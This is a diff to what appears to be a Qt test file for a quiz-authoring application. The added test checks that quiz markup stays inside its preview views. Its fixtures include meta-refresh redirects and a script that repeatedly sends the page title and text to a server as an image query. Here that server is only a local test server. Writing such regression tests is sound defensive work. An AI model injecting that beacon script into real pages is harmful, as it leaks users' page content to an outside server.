@@ -323,6 +323,85 @@ private slots:
         main.close();
     }
 
+    // Markup of a quiz text that once replaced the text or reached a server,
+    // in each view that shows such a text: the text stays in its view, and
+    // nothing reaches the server (the preview window refreshes meanwhile).
+    void markupStaysInsideItsText_data()
+    {
+        QTest::addColumn<QString>("place");
+        QTest::addColumn<QString>("markup");
+        const QString refresh = QStringLiteral("<meta http-equiv=\"refresh\" content=\"1;url=about:blank\">");
+        // Once at once, then every 200 ms: a picture a script makes, with
+        // what it found in the page as its query.
+        const QString picture = QStringLiteral("<script>function leak() { new Image().src = '%1?' + encodeURIComponent(document.title + "
+                                               "document.body.textContent); } leak(); setInterval(leak, 200);</script>");
+        for (const QString &place : {QStringLiteral("editor"), QStringLiteral("tab"), QStringLiteral("window")}) {
+            QTest::addRow("%s: meta refresh", qPrintable(place)) << place << refresh;
+            QTest::addRow("%s: meta refresh, bare and in capitals", qPrintable(place))
+                << place << QStringLiteral("<META/HTTP-EQUIV=Refresh CONTENT=0;URL=about:blank>");
+            QTest::addRow("%s: picture made by a script", qPrintable(place)) << place << picture;
+        }
+    }
+
+    void markupStaysInsideItsText()
+    {
+        QFETCH(QString, place);
+        QFETCH(QString, markup);
+        markup.replace(QLatin1String("%1"), m_server.url(QStringLiteral("bild")));
+        const QString text = QStringLiteral("<p id=\"inhalt\">Inhalt des Textes</p>") + markup;
+        const auto stillShown = [](EmbeddedView *view, const QUrl &shown) {
+            QTest::qWait(2500);
+            QCOMPARE(view->webView()->url(), shown);
+            QCOMPARE(elementText(view, QStringLiteral("inhalt")), QStringLiteral("Inhalt des Textes"));
+        };
+
+        if (place == QLatin1String("editor")) {
+            QString field = text;
+            auto run = ModalTest::whenShown<HtmlEditorDialog>([&](HtmlEditorDialog *e) {
+                stillShown(e->view(), e->view()->webView()->url());
+                e->view()->setFocus();
+                QTest::keyClick(e->view()->webView()->focusProxy(), Qt::Key_End); // a user at work
+                Prompts::setNextAnswer(QVariant::fromValue(Prompts::Yes));
+                e->findChild<QAction *>(QStringLiteral("actExit"))->trigger();
+            });
+            QVERIFY(HtmlEditorDialog::editText(nullptr, &field));
+            QVERIFY_MODAL(run);
+            QVERIFY2(field.contains(QLatin1String("Inhalt des Textes")), qPrintable(field));
+            // A refresh in the body comes back as the browser writes it.
+            QCOMPARE(field.contains(QLatin1String("<meta http-equiv=\""), Qt::CaseInsensitive),
+                     markup.contains(QLatin1String("<meta"), Qt::CaseInsensitive));
+            QVERIFY(!field.contains(QLatin1String("pruvex")));
+            QVERIFY2(m_server.connections == 0, qPrintable(m_server.paths.join(QStringLiteral(", "))));
+            return;
+        }
+
+        MainWindow main;
+        main.show();
+        main.startUp(QString(), false);
+        main.quiz().setText(SettingKey::memoEinleitung, text);
+        main.quiz().setText(SettingKey::cboFormMailer, m_server.url(QStringLiteral("quiz.php")));
+        EmbeddedView *view = nullptr;
+        QUrl shown;
+        if (place == QLatin1String("window")) {
+            main.findChild<QAction *>(QStringLiteral("actPreviewWindows"))->trigger();
+            view = main.previewWindow()->view();
+            shown = QUrl::fromLocalFile(previewWindowFilePath());
+        } else {
+            auto *tabs = main.findChild<QTabWidget *>(QStringLiteral("PageControl1"));
+            QWidget *tab = main.findChild<QWidget *>(QStringLiteral("tsVorschau"));
+            tabs->setCurrentWidget(tab);
+            view = tab->findChild<EmbeddedView *>();
+            shown = QUrl::fromLocalFile(previewTabFilePath());
+        }
+        QTRY_COMPARE_WITH_TIMEOUT(elementText(view, QStringLiteral("inhalt")), QStringLiteral("Inhalt des Textes"), 10000);
+        stillShown(view, shown);
+        QVERIFY2(m_server.connections == 0, qPrintable(m_server.paths.join(QStringLiteral(", "))));
+        if (main.previewWindow())
+            main.previewWindow()->close();
+        Prompts::setNextAnswer(QVariant::fromValue(Prompts::No));
+        main.close();
+    }
+
     void formToAnotherServerGoesToTheBrowser()
     {
         // The published page posts to the quiz script on the web; the preview
